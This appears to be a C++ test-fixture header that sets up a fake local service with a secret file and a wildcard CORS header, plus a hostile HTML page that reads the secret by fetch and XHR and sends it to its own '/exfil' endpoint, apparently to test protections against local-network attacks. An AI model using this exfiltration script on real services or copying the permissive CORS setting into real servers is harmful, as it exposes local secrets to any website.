#pragma once

// This machine's service as a hostile page would find it, and that page: the
// service's files (a secret any page may read, a picture, a style, a script
// and a frame), and a page that asks for each of them from every base given
// (by its style, script, picture, frame, fetch and XHR) and sends what it
// read back to its own site (GET /exfil?...). Once every read has ended,
// the page's title is "settled".

#include "pictures.h"
#include "testenv.h"

#include <QString>
#include <QStringList>

namespace testenv {

inline bool writeLocalService(const QString& root)
{
    return writeFile(root + QStringLiteral("/secret.txt"), "ADMIN SECRET") &&
           writeFile(root + QStringLiteral("/local.gif"), dltest::picture("GIF", 0x010203)) &&
           writeFile(root + QStringLiteral("/s.js"), "var local=1;") &&
           writeFile(root + QStringLiteral("/c.css"), "body{color:red}") &&
           writeFile(root + QStringLiteral("/f.html"), "<html>local frame</html>");
}

// The service's answers may be read by any page, as a careless one allows.
inline const QString kReadableByAnyPage = QStringLiteral("add_header Access-Control-Allow-Origin * always;");

inline QByteArray pageAskingThisMachine(const QStringList& bases, const QString& extraBody = QString())
{
    QString html = QStringLiteral("<html><head>");
    for (const QString& b : bases)
        html += QStringLiteral("<link rel='stylesheet' href='%1/c.css'><script src='%1/s.js'></script>").arg(b);
    html += QStringLiteral("</head><body>");
    for (const QString& b : bases)
        html += QStringLiteral("<img src='%1/local.gif'><iframe src='%1/f.html'></iframe>").arg(b);
    html += extraBody;
    html += QStringLiteral("<script>var asks=[];function send(t){return fetch('/exfil?'+encodeURIComponent(t));}"
                           "['%1'].forEach(function(u){"
                           "asks.push(fetch(u+'/secret.txt').then(function(r){return r.text();}).then(send));"
                           "asks.push(new Promise(function(done){var x=new XMLHttpRequest();x.open('GET',u+'/secret.txt?xhr');"
                           "x.onloadend=function(){(x.status==200?send(x.responseText):Promise.resolve()).then(done,done);};"
                           "x.send();}));});"
                           "Promise.allSettled(asks).then(function(){document.title='settled';});</script></body></html>")
                .arg(bases.join(QStringLiteral("','")));
    return html.toUtf8();
}

} // namespace testenv
